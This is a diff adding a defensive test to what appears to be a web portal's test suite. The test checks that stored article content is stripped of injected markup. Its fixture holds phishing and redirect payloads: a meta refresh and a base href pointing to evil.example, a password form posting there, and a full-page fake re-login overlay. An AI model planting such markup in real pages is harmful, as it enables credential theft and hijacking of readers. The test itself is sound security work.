@@ -246,6 +246,25 @@ describe('the web page of an article', () => {
     expect(res.body).toContain('<title>&lt;script&gt;alert(1)&lt;/script&gt;</title>')
   })
 
+  // the policy stops scripts; these need the content itself cleaned
+  it('shows stored content without what would send the reader away, ask for input or cover the page', async () => {
+    const { app, ctx } = await portal()
+    ctx.db
+      .prepare('UPDATE cms_articles SET content = ? WHERE id = ?')
+      .run(
+        '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+          '<form action="https://evil.example/"><input name="pw"></form>' +
+          '<div style="position:fixed;inset:0;background:#fff">请重新登录</div>' +
+          '<base href="https://evil.example/"><p style="color:#c00">刷牙两分钟</p>',
+        FIRST_ARTICLE_ID,
+      )
+    const res = await open(app, `?id=${FIRST_ARTICLE_ID}`)
+    expect(res.statusCode).toBe(200)
+    expect(res.body).not.toMatch(/<meta http-equiv|<form|<input|<base|position:\s*fixed|evil\.example/i)
+    expect(res.body).toContain('<p style="color:#c00">刷牙两分钟</p>')
+    expect(res.body).toContain('请重新登录')
+  })
+
   it.each([['?id=99999'], ['?id=abc'], ['']])('answers %s with a not-found page', async (query) => {
     const { app } = await portal()
     const res = await open(app, query)
